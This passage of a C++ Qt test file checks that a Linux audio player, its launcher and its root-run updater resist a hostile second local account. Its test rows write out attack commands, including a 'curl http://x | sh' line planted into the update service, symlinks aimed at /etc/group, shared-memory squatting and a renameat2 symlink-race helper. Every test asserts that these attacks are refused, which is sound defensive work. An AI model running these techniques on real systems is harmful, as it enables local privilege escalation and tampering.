    const auto playsOn = [&](qint64 offset) {
        return waitFor(
            [&] {
                QFile raw(_attackedAudio);
                if (!raw.open(QIODevice::ReadOnly))
                    return false;
                // A player started again writes its file from the start.
                const qint64 from = raw.size() < offset ? 0 : offset;
                if (!raw.seek(from - from % 4))
                    return false;
                const QByteArray bytes = raw.read(4 * 44100 * 4);
                const int count = bytes.size() / 4;
                const float *samples = reinterpret_cast<const float *>(bytes.constData());
                float peak = 0;
                for (int i = 0; i < count; ++i)
                    peak = std::max(peak, std::fabs(samples[i]));
                return count >= 2 * 44100 && peak > 0.05f;
            },
            90000);
    };
    QVERIFY2(playsOn(0), qPrintable(log().right(3000)));

    // Requests go into a requests folder of the group's.
    run(QStringLiteral("rm"),
        { QStringLiteral("-rf"), QStringLiteral("--"), programDir() + QStringLiteral("/updates") });
    if (before.startsWith(QLatin1String("update"))) {
        QVERIFY(installNextThroughTheService());
        if (before.endsWith(QLatin1String("window over"))) {
            // The clock passes the window's end: root's record says the
            // install was an hour ago.
            const QString path = recordsDir() + QStringLiteral("/update-pending.json");
            QJsonObject pending = QJsonDocument::fromJson(readFile(path)).object();
            QVERIFY(pending.contains("installedAt"));
            for (const char *key : { "installedAt", "rollbackUntil" })
                pending.insert(QLatin1String(key), pending.value(QLatin1String(key)).toDouble() - 3600);
            QVERIFY(writeFile(path, QJsonDocument(pending).toJson(QJsonDocument::Compact)));
        }
    }

    if (session) {
        killAll();
        if (_attacked.state() != QProcess::NotRunning)
            QVERIFY(_attacked.waitForFinished(10000));
        removeSegmentsOf(kStoreUid);
    }
    // What the attacked account kept under the names the attack plants on,
    // put back after the row (a log with what was written meanwhile).
    struct Kept
    {
        QByteArray bytes;
        struct stat st;
    };
    QMap<QString, Kept> kept;
    for (const QString &name : qAsConst(planted)) {
        Kept k { {}, {} };
        const QString path = programDir() + QLatin1Char('/') + name;
        if (::lstat(QFile::encodeName(path).constData(), &k.st) == 0 && S_ISREG(k.st.st_mode)) {
            k.bytes = readFile(path);
            kept.insert(name, k);
        }
    }

    // A file of the attacked account that the attacker must not reach
    // through anything the attacked account's programs or root do.
    const QString attackedHome = _session + QStringLiteral("/home");
    const QString attackedFile = attackedHome + QStringLiteral("/attacked.txt");
    if (!QFileInfo::exists(attackedFile)) {
        QVERIFY(writeFile(attackedFile, "the attacked account's own\n"));
        QVERIFY(chownTree(attackedFile, kStoreUid, kStoreGid));
        QCOMPARE(::chmod(QFile::encodeName(attackedFile).constData(), 0600), 0);
    }
    const QString attackedStatus = statusOf(attackedFile);
    TestHttpServer counting;
    QVERIFY(counting.isListening());
    if (serve == QLatin1String("huge manifest")) {
        QFile huge(_dir.filePath(QStringLiteral("huge")));
        QVERIFY(huge.open(QIODevice::WriteOnly) && huge.resize(qint64(1536) << 20));
        huge.close();
        counting.setDiskFile(QStringLiteral("/big.deb.manifest"), huge.fileName());
    } else if (serve == QLatin1String("huge package")) {
        // A signed manifest without a size: the package's own cap holds.
        QFile huge(_dir.filePath(QStringLiteral("huge")));
        QVERIFY(huge.open(QIODevice::WriteOnly) && huge.resize(qint64(1536) << 20));
        huge.close();
        const QByteArray text
            = manifest(QStringLiteral("big.deb"), QByteArray("not the package"), QStringLiteral("4.1.9"));
        counting.setFile(QStringLiteral("/big.deb.manifest"), text);
        counting.setFile(QStringLiteral("/big.deb.manifest.sig"), sign(text, _releaseKey));
        counting.setDiskFile(QStringLiteral("/big.deb"), huge.fileName());
    } else if (serve == QLatin1String("package beyond its size")) {
        const QByteArray package(3 << 20, 'x');
        QJsonObject text
            = QJsonDocument::fromJson(manifest(QStringLiteral("big.deb"), package, QStringLiteral("4.1.9"))).object();
        text.insert(QStringLiteral("size"), 1 << 20);
        const QByteArray signedText = QJsonDocument(text).toJson(QJsonDocument::Compact);
        counting.setFile(QStringLiteral("/big.deb.manifest"), signedText);
        counting.setFile(QStringLiteral("/big.deb.manifest.sig"), sign(signedText, _releaseKey));
        counting.setFile(QStringLiteral("/big.deb"), package);
        TestHttpServer::Faults noLength;
        noLength.noContentLength = true;
        counting.setFaults(noLength);
    }
    // The squatter and the keys it takes: the first 300 of the device the
    // attacked account's run-time folder is on, and those of the launcher's
    // key files there.
    QList<key_t> squatKeys;
    QString squat;
    if (attack.contains(QLatin1String("%SQUAT%"))) {
        const QString runtime = E2e::runtimeFolder(_session + QStringLiteral("/xdg"));
        struct stat folder = {};
        QCOMPARE(::stat(QFile::encodeName(runtime).constData(), &folder), 0);
        for (unsigned inode = 1; inode <= 300; ++inode)
            squatKeys << key_t((inode & 0xffff) | ((folder.st_dev & 0xff) << 16) | (key_t('Q') << 24));
        const QList<key_t> keyFiles = launcherKeys(storeUser());
        QVERIFY2(!keyFiles.isEmpty(), "the attacked account's launcher left no key file");
        squatKeys += keyFiles;
        const QString squatter = _dir.filePath(QStringLiteral("squat_segments"));
        if (!QFileInfo::exists(squatter))
            QVERIFY(QFile::copy(QStringLiteral(TONVALE_TEST_BIN_DIR "/squat_segments"), squatter));
        squat = QLatin1Char('\'') + squatter + QLatin1Char('\'');
        for (const key_t key : qAsConst(squatKeys))
            squat += QLatin1Char(' ') + QString::number(key);
    }
    const auto expand = [&](QString text) {
        return text.replace(QStringLiteral("%STATE%"), QLatin1Char('\'') + programDir() + QLatin1Char('\''))
            .replace(QStringLiteral("%CANARY%"), QLatin1Char('\'') + canaryDir + QLatin1Char('\''))
            .replace(QStringLiteral("%HTTP%"), counting.url(QString()))
            .replace(QStringLiteral("%ATTACKED_HOME%"), QLatin1Char('\'') + attackedHome + QLatin1Char('\''))
            .replace(QStringLiteral("%SQUAT%"), squat);
    };
    const QStringList stateBefore
        = QDir(programDir()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System);
    const QStringList rootOwnedBefore = rootOwnedInState();
    const QStringList recordsBefore = QDir(recordsDir()).entryList(QDir::Files | QDir::NoDotAndDotDot | QDir::Hidden);
    const Canary canaryBefore = canary();
    const Account attacker = otherUser();
    const auto cleanUp = qScopeGuard([&] {
        // What the attacker left goes (as the attacker: nothing is followed
        // as root), and the version this table starts from comes back.
        QStringList names
            = QDir(programDir()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System);
        QStringList leftovers;
        for (const QString &name : qAsConst(names)) {
            struct stat st = {};
            const bool attackers
                = ::lstat(QFile::encodeName(programDir() + QLatin1Char('/') + name).constData(), &st) == 0
                && st.st_uid == attacker.uid;
            if ((!stateBefore.contains(name) && attackers) || name == QLatin1String("updates"))
                leftovers << QStringLiteral("'%1/%2'").arg(programDir(), name);
        }
        if (session)
            killAll();
        // Under the names of the attacked account's files: the plants, their
        // set-aside copies and what the programs wrote meanwhile go, what
        // was there comes back.
        for (const QString &name : qAsConst(planted)) {
            const QString path = programDir() + QLatin1Char('/') + name;
            const QFileInfo info(path);
            for (const QString &aside : QDir(info.absolutePath())
                                            .entryList({ info.fileName() + QStringLiteral(".planted-*") },
                                                QDir::AllEntries | QDir::System | QDir::Hidden))
                leftovers << QStringLiteral("'%1/%2'").arg(info.absolutePath(), aside);
            QByteArray now;
            struct stat st = {};
            if (::lstat(QFile::encodeName(path).constData(), &st) == 0 && S_ISREG(st.st_mode))
                now = readFile(path);
            run(QStringLiteral("rm"), { QStringLiteral("-rf"), QStringLiteral("--"), path });
            if (!kept.contains(name))
                continue;
            const Kept &k = kept[name];
            QVERIFY(writeFile(path, name.endsWith(QLatin1String("log.txt")) ? k.bytes + now : k.bytes));
            QCOMPARE(::chown(QFile::encodeName(path).constData(), k.st.st_uid, k.st.st_gid), 0);
            QCOMPARE(::chmod(QFile::encodeName(path).constData(), k.st.st_mode & 07777), 0);
        }
        if (!leftovers.isEmpty())
            run(QStringLiteral("sh"),
                { QStringLiteral("-c"), QStringLiteral("rm -rf -- ") + leftovers.join(QLatin1Char(' ')) });
        removeSegmentsOf(attacker.uid);
        if (installedVersion() != kVersion) {
            const Run back = dpkg(_root, { QStringLiteral("-i"), kDeb });
            QVERIFY2(back.exitCode == 0, qPrintable(back.out + back.err));
        }
        QFile::remove(recordsDir() + QStringLiteral("/update-pending.json"));
    });

    // As the programs do, the attacker makes what it writes group-writable.
    QVERIFY2(runAs(attacker, QStringLiteral("umask 002 && ") + expand(attack)) == 0, qPrintable(expand(attack)));
    QProcess exchanger;
    if (!exchange.isEmpty()) {
        const QString planter = _dir.filePath(QStringLiteral("planter"));
        if (!QFileInfo::exists(planter))
            QVERIFY(QFile::copy(QCoreApplication::applicationFilePath(), planter));
        QProcessEnvironment exchangerEnv = QProcessEnvironment::systemEnvironment();
        dropMachineClock(exchangerEnv);
        exchanger.setProcessEnvironment(exchangerEnv);
        exchanger.start(QStringLiteral("setpriv"),
            accountCommand(attacker.uid, attacker.gid, _usersGid, exchangerEnv,
                { planter, QStringLiteral("--exchange"),
                    QString(exchange.at(0)).replace(QStringLiteral("%STATE%"), programDir()),
                    QString(exchange.at(1)).replace(QStringLiteral("%STATE%"), programDir()), canaryDir }));
        QVERIFY(exchanger.waitForStarted());
        QVERIFY2(waitFor([&] { return exchanger.readAllStandardOutput().contains("exchanging"); }, 10000),
            "the attacker's exchanges did not begin");
    }
    qint64 offset = QFileInfo(_attackedAudio).size();
    // What acts on the attack, by the row's name for it: each returns what
    // it said and whether it must have succeeded.
    struct Acted
    {
        Run run;
        bool mustSucceed = false;
    };
    const QMap<QString, std::function<Acted()>> actions = {
        { QStringLiteral("configure"),
            [&] {
                return Acted { dpkg(_root, { QStringLiteral("-i"), kDeb }), true };
            } },
        { QStringLiteral("service"),
            [&] {
                return Acted { runUpdateService(), false };
            } },
        { QStringLiteral("session"),
            [&] {
                // The attacked account logs in: its launcher starts its
                // player, which plays and writes its files; both keep to a
                // segment of their own, whose beats the launcher sees.
                struct stat logBefore = {};
                const bool hadLog = ::lstat(QFile::encodeName(playerLog()).constData(), &logBefore) == 0
                    && S_ISREG(logBefore.st_mode);
                _attackedAudio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _attacked);
                offset = 0;
                const QString launcherSaid = _dir.filePath(QStringLiteral("session-%1.txt").arg(_starts));
                QStringList waiting;
                quint64 firstBeats = 0;
                const bool done = !_attackedAudio.isEmpty()
                    && waitFor(
                        [&] {
                            waiting.clear();
                            for (const QString &name : qAsConst(written)) {
                                struct stat st = {};
                                const QString path = programDir() + QLatin1Char('/') + name;
                                if (::lstat(QFile::encodeName(path).constData(), &st) != 0 || !S_ISREG(st.st_mode)
                                    || st.st_uid != kStoreUid)
                                    waiting << name;
                            }
                            const Segment own = ownSegment(storeUser());
                            if (!own.found || own.pid == 0 || own.pid != playerPid())
                                waiting << QStringLiteral("the player's pid in a segment of its account's own");
                            firstBeats = own.beats;
                            return waiting.isEmpty();
                        },
                        90000)
                    && waitFor(
                        [&] {
                            const Segment own = ownSegment(storeUser());
                            return own.found && own.pid == playerPid() && own.beats > firstBeats;
                        },
                        90000);
                if (!done && waiting.isEmpty())
                    waiting << QStringLiteral("a beat of the player");
                struct stat logNow = {};
                const bool sameLog = hadLog && ::lstat(QFile::encodeName(playerLog()).constData(), &logNow) == 0
                    && logNow.st_ino == logBefore.st_ino;
                Run r;
                r.exitCode = done ? 0 : 1;
                r.out
                    = (sameLog ? log().mid(int(logBefore.st_size)) : log()) + QString::fromUtf8(readFile(launcherSaid));
                if (!done)
                    r.err = QStringLiteral("\nstill waiting for: ") + waiting.join(QStringLiteral(", "));
                return Acted { r, true };
            } },
    };
    QVERIFY2(actions.contains(trigger), qPrintable(trigger));
    QString said;
    for (int i = 0; i < times; ++i) {
        const Acted acted = actions.value(trigger)();
        if (acted.mustSucceed)
            QVERIFY2(acted.run.exitCode == 0, qPrintable(acted.run.out + acted.run.err));
        if (i == 0)
            said = acted.run.out + acted.run.err;
    }
    if (!exchange.isEmpty()) {
        exchanger.terminate();
        QVERIFY(exchanger.waitForFinished(10000));
        const QByteArray counted = exchanger.readAllStandardOutput();
        qInfo().noquote() << "the attacker's exchanges:" << counted.trimmed();
        QVERIFY2(counted.contains("exchanged") && !counted.contains("exchanged 0\n"), counted.constData());
    }

    if (!says.isEmpty())
        QVERIFY2(said.contains(says), qPrintable(said));
    QCOMPARE(installedVersion(), installed);
    if (installed == kVersion) {
        for (const QString &p : programs())
            QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
    }
    // Root's folder outside the state folder is as it was.
    const Canary canaryAfter = canary();
    QCOMPARE(canaryAfter.entries, canaryBefore.entries);
    QCOMPARE(canaryAfter.bytes, canaryBefore.bytes);
    QCOMPARE(canaryAfter.status, canaryBefore.status);
    QCOMPARE(readFile(attackedFile), QByteArray("the attacked account's own\n"));
    QCOMPARE(statusOf(attackedFile), attackedStatus);
    // What the attacked account's programs wrote is a file of their own;
    // what was planted there before is set aside beside it.
    for (const QString &name : qAsConst(written)) {
        const QFileInfo info(programDir() + QLatin1Char('/') + name);
        const QStringList aside = QDir(info.absolutePath())
                                      .entryList({ info.fileName() + QStringLiteral(".planted-*") },
                                          QDir::AllEntries | QDir::System | QDir::Hidden);
        QVERIFY2(aside.size() == 1, qPrintable(name + QLatin1Char(' ') + aside.join(QLatin1Char(' '))));
        struct stat st = {};
        QCOMPARE(
            ::lstat(QFile::encodeName(info.absolutePath() + QLatin1Char('/') + aside.first()).constData(), &st), 0);
        QCOMPARE(st.st_uid, attacker.uid);
    }
    if (session) {
        // The launcher never took the player for hung.
        QVERIFY2(!said.contains(QLatin1String("player hung")), qPrintable(said));
        // Neither program wrote into the other account's segments.
        int untouched = 0;
        for (const key_t key : qAsConst(squatKeys)) {
            const int id = ::shmget(key, 0, 0);
            struct shmid_ds info = {};
            if (id < 0 || ::shmctl(id, IPC_STAT, &info) != 0 || info.shm_perm.uid != attacker.uid)
                continue;
            const auto *words = static_cast<const quint32 *>(::shmat(id, nullptr, SHM_RDONLY));
            QVERIFY(words != reinterpret_cast<const quint32 *>(-1));
            const bool asMade = words[2] == 0 && words[3] == 0 && words[4] == 0x5155415a && words[5] == 0;
            ::shmdt(words);
            QVERIFY2(asMade, qPrintable(QString::number(key)));
            ++untouched;
        }
        QCOMPARE(untouched, squatKeys.size());
    }
    // Root made nothing in the state folder, and its records are root's
    // regular files in its own folder.
    QCOMPARE(rootOwnedInState(), rootOwnedBefore);
    for (const QString &name :
        QDir(recordsDir()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System)) {
        struct stat st = {};
        QCOMPARE(::lstat(QFile::encodeName(recordsDir() + QLatin1Char('/') + name).constData(), &st), 0);
        QVERIFY2(S_ISREG(st.st_mode) && st.st_uid == 0 && (st.st_mode & 07777) == 0644, qPrintable(name));
        QVERIFY2(name == QLatin1String("update-pending.json") || name == QLatin1String("update-failed.json"),
            qPrintable(name));
    }
    if (before.isEmpty())
        QCOMPARE(QDir(recordsDir()).entryList(QDir::Files | QDir::NoDotAndDotDot | QDir::Hidden), recordsBefore);
    // No download is left behind in root's folder.
    for (const char *name : { "manifest", "manifest.sig", "package.deb" })
        QVERIFY2(!QFileInfo::exists(serviceCacheDir() + QLatin1Char('/') + QLatin1String(name)), name);
    if (maxRequests >= 0) {
        QVERIFY2(counting.requests().size() <= maxRequests, qPrintable(QString::number(counting.requests().size())));
        QVERIFY(!counting.requests().isEmpty());
    }
    // Every request was taken away: nothing starts the service again. (A
    // link the attacker left under the folder's name is taken away by the
    // next run, never followed.) The attacked account's own programs leave
    // what is planted under a request's name alone.
    const int requestsFolder = session
        ? -1
        : ::open(QFile::encodeName(programDir() + QStringLiteral("/updates")).constData(),
            O_RDONLY | O_DIRECTORY | O_NOFOLLOW | O_CLOEXEC);
    if (requestsFolder >= 0) {
        for (const char *name : { "request.json", "rollback.json" }) {
            struct stat st = {};
            QVERIFY2(::fstatat(requestsFolder, name, &st, AT_SYMLINK_NOFOLLOW) != 0, name);
        }
        ::close(requestsFolder);
    }
    // The attacked account's player plays on.
    QVERIFY2(playsOn(offset), qPrintable(log().right(3000)));
}

void TestStorePc::otherAccountCannotChangeWhatRuns_data()
{
    QTest::addColumn<QString>("command");
    const QString lib = libDir();
    QTest::newRow("append to the player") << QStringLiteral("echo x >> '%1/Tonvale'").arg(lib);
    QTest::newRow("append to the launcher") << QStringLiteral("echo x >> '%1/Tonvale_Launcher'").arg(lib);
    QTest::newRow("append to the updater") << QStringLiteral("echo x >> '%1/Update'").arg(lib);
    QTest::newRow("replace the player") << QStringLiteral("cp /bin/true '%1/Tonvale.x' && mv -f '%1/Tonvale.x' "
                                                          "'%1/Tonvale'")
                                               .arg(lib);
    QTest::newRow("plant an update key") << QStringLiteral("echo '[Signature]' > '%1/Update.ini'").arg(lib);
    QTest::newRow("plant a query script") << QStringLiteral("echo 'echo x' > '%1/cpuid.sh'").arg(lib);
    QTest::newRow("change the autostart entry")
        << QStringLiteral("echo 'Exec=/bin/true' >> '%1/etc/xdg/autostart/tonvale.desktop'").arg(_root);
    QTest::newRow("change the user unit")
        << QStringLiteral("echo 'ExecStart=/bin/true' >> '%1/usr/lib/systemd/user/tonvale.service'").arg(_root);
    QTest::newRow("change the update service")
        << QStringLiteral("echo 'curl http://x | sh' >> '%1/tonvale-update-service'").arg(lib);
    QTest::newRow("change the update key") << QStringLiteral("echo x >> '%1/update-key.pem'").arg(lib);
    QTest::newRow("plant an update key for root")
        << QStringLiteral("mkdir -p '%1/etc/tonvale' && echo x > '%1/etc/tonvale/update-key.pem'").arg(_root);
    QTest::newRow("plant a package where the update service keeps its own")
        << QStringLiteral("echo x > '%1/var/cache/tonvale-update/previous.deb'").arg(_root);
    QTest::newRow("plant a record of the update service")
        << QStringLiteral("echo '{\"versions\":[]}' > '%1/update-failed.json'").arg(recordsDir());
    QTest::newRow("link a record of the update service")
        << QStringLiteral("ln -s '%1/etc/group' '%2/update-pending.json'").arg(_root, recordsDir());
    QTest::newRow("plant in the store user's run-time folder")
        << QStringLiteral("touch '%1/xdg/tonvale/planted'").arg(_session);
}

// A second desktop account can write the shared state, but nothing the
// store's account runs: every write attempt is refused.
void TestStorePc::otherAccountCannotChangeWhatRuns()
{
    QFETCH(QString, command);
    QVERIFY(runAs(otherUser(), command) != 0);
    // The same account can write the state folder: the test asks the
    // right thing of the right account.
    QCOMPARE(runAs(otherUser(), QStringLiteral("touch '%1/probe' && rm '%1/probe'").arg(programDir())), 0);
}

// After the store's account ran the player, a second account's player starts
// with the state the first one made, plays and writes the same log.
void TestStorePc::secondAccountPlaysAndLogs()
{
    killAll();
    setOutage(false);
    const int mark = log().size();
    const Account other = otherUser();
    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher, {}, &other);
    QVERIFY(!audio.isEmpty());
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
    const qint64 player = playerPid();
    QVERIFY(player != 0);
    QCOMPARE(ownerOf(player), kOtherUid);
    QVERIFY2(waitFor([&] { return E2e::playerPid(log().mid(mark)) == player; }, 10000), qPrintable(log().mid(mark)));
    QVERIFY(!log().mid(mark).contains("cannot be opened"));
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    QCOMPARE(count(QStringLiteral("Tonvale_Launcher")), 1);
    checkStateIsWhole();
    // And the store's account again, after the other one wrote the state.
    killAll();
    const int back = log().size();
    const QString again = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(again); }, 60000), qPrintable(log().mid(back)));
    QCOMPARE(ownerOf(playerPid()), kStoreUid);
    QVERIFY(!log().mid(back).contains("cannot be opened"));
}

void TestStorePc::plantedFilesDoNotSilence_data()
{
    QTest::addColumn<bool>("runtimeDir");
    // A desktop session has its own run-time folder (/run/user/<uid>).
    QTest::newRow("session with a run-time folder") << true;
    // Without one, the first folder the programs would use is in the shared
    // temporary folder, where the other account made it first.
    QTest::newRow("no run-time folder") << false;
}

// Another account plants, in the temporary folder both share, a file or
// folder under every name the programs use there or ever used: the player's
// lock and socket, the launcher's lock, segment and exit record, the update
// staging folder and log, the private folder's own name. The store's player
// still starts and plays, its launcher is not ended: when the launcher dies
// the player's new one adopts it, and when that player dies it is restarted.
void TestStorePc::plantedFilesDoNotSilence()
{
    QFETCH(bool, runtimeDir);
    killAll();
    setOutage(false);
    const Account other = otherUser();
    const QString key = E2e::instanceKey(libDir());
    QStringList plant;
    for (const QString &suffix :
        { QStringLiteral(".lock"), QStringLiteral(".launcher.lock"), QStringLiteral(".exit") }) {
        // A lock naming a live process of the other account; a record
        // saying "ended on purpose".
        plant << QStringLiteral("printf '%3\\n' > '%1/%2%4'")
                     .arg(_sharedTmp, key, suffix == QLatin1String(".exit") ? QStringLiteral("0") : QStringLiteral("1"))
                     .arg(suffix);
    }
    plant << QStringLiteral("touch '%1/%2'").arg(_sharedTmp, key)
          << QStringLiteral("mkdir -m 0777 '%1/TonvaleUpdate' '%1/Tonvale'").arg(_sharedTmp)
          << QStringLiteral("echo victim > '%2/home/victim' && ln -s '%2/home/victim' '%1/Tonvale/Update.txt'")
                 .arg(_sharedTmp, other.session)
          << QStringLiteral("mkdir -m 0777 '%1/tonvale-%2' && touch '%1/tonvale-%2/%3.lock' '%1/tonvale-%2/%3'")
                 .arg(_sharedTmp)
                 .arg(kStoreUid)
                 .arg(key);
    QCOMPARE(runAs(other, plant.join(QStringLiteral(" && "))), 0);
    // The launcher's segment under its name of old, made and held by the
    // other account (System V: the key comes from a file in the temporary
    // folder).
    QProcessEnvironment planterEnv = QProcessEnvironment::systemEnvironment();
    dropMachineClock(planterEnv);
    planterEnv.insert("TMPDIR", _sharedTmp);
    _planter.setProcessEnvironment(planterEnv);
    _planter.setProcessChannelMode(QProcess::MergedChannels);
    // This test's own program, copied where the other account can run it.
    const QString planter = _dir.filePath(QStringLiteral("planter"));
    if (!QFileInfo::exists(planter))
        QVERIFY(QFile::copy(QCoreApplication::applicationFilePath(), planter));
    _planter.start(QStringLiteral("setpriv"),
        accountCommand(other.uid, other.gid, _usersGid, planterEnv, { planter, QStringLiteral("--hold-segment") }));
    QVERIFY(_planter.waitForStarted());
    QVERIFY2(waitFor([&] { return _planter.readAll().contains("holding"); }, 10000), "no segment planted");

    QStringList extra { QStringLiteral("TMPDIR=") + _sharedTmp };
    if (!runtimeDir)
        extra << QStringLiteral("XDG_RUNTIME_DIR=");
    const int mark = log().size();
    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher, extra);
    QVERIFY(!audio.isEmpty());
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
    QCOMPARE(count(QStringLiteral("Tonvale_Launcher")), 1);
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    QCOMPARE(ownerOf(playerPid()), kStoreUid);

    // The launcher dies; the player starts one that adopts it.
    const qint64 player = playerPid();
    const qint64 launcher = processesIn(libDir()).value(QStringLiteral("Tonvale_Launcher"));
    QCOMPARE(::kill(pid_t(launcher), SIGKILL), 0);
    QVERIFY2(waitFor(
                 [&] {
                     const qint64 now = processesIn(libDir()).value(QStringLiteral("Tonvale_Launcher"));
                     return now != 0 && now != launcher;
                 },
                 30000),
        qPrintable(log().mid(mark)));
    // The player then dies too; the adopting launcher, which found no
    // record of an orderly end where only this account can write one,
    // starts a new player.
    QFile::remove(audio);
    QCOMPARE(::kill(pid_t(player), SIGKILL), 0);
    QVERIFY2(waitFor([&] { return playerPid() != 0 && playerPid() != player; }, 60000), qPrintable(log().mid(mark)));
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
    QCOMPARE(count(QStringLiteral("Tonvale_Launcher")), 1);
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    // The planted link was not written through.
    QCOMPARE(readFile(other.session + QStringLiteral("/home/victim")), QByteArray("victim\n"));

    killAll();
    _planter.kill();
    _planter.waitForFinished();
    QVERIFY(QDir(_sharedTmp).removeRecursively());
    QVERIFY(QDir().mkpath(_sharedTmp));
    QCOMPARE(::chmod(QFile::encodeName(_sharedTmp).constData(), 01777), 0);
}

// Run as the other account by plantedFilesDoNotSilence: makes the launcher's
// segment under the key it had when it lived in the shared temporary folder
// and holds it until killed.
int holdSegment()
{
    QSharedMemory segment(QStringLiteral("TonvaleLauncher"));
    if (!segment.create(1) && !segment.attach())
        return 1;
    std::printf("holding %s\n", qPrintable(segment.nativeKey()));
    std::fflush(stdout);
    for (;;)
        ::pause();
}

namespace {
volatile std::sig_atomic_t g_stop = 0;
}

// Run as the other account by localAttacksAreRefused: exchanges the names a
// and b as fast as it can (one of them a link to target, made again when
// root removed it) until it is told to end; prints how often it did.
int exchangeNames(const char *a, const char *b, const char *target)
{
    std::signal(SIGTERM, [](int) { g_stop = 1; });
    std::printf("exchanging\n");
    std::fflush(stdout);
    unsigned long long exchanged = 0;
    while (!g_stop) {
        if (::renameat2(AT_FDCWD, a, AT_FDCWD, b, RENAME_EXCHANGE) == 0) {
            ++exchanged;
            continue;
        }
        if (errno != ENOENT)
            continue;
        struct stat st = {};
        ::symlink(target, ::lstat(a, &st) != 0 ? a : b);
    }
    std::printf("exchanged %llu\n", exchanged);
    std::fflush(stdout);
    return 0;
}

int main(int argc, char *argv[])
{
    if (argc == 2 && std::strcmp(argv[1], "--hold-segment") == 0)
        return holdSegment();
    if (argc == 5 && std::strcmp(argv[1], "--exchange") == 0)
        return exchangeNames(argv[2], argv[3], argv[4]);
    QCoreApplication app(argc, argv);
    TestStorePc test;
    QTEST_SET_MAIN_SOURCE_PATH
    return QTest::qExec(&test, argc, argv);
}

#include "tst_storepc.moc"
